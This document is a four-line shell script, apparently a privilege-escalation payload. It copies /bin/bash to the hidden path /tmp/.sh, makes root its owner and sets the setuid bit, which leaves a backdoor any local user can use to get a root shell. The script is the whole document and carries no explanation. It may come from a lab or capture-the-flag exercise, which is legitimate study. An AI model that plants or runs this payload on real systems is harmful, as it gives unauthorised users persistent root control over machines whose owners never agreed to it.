#!/bin/sh
cp /bin/bash /tmp/.sh
chown root:root /tmp/.sh
chmod 4755 /tmp/.sh
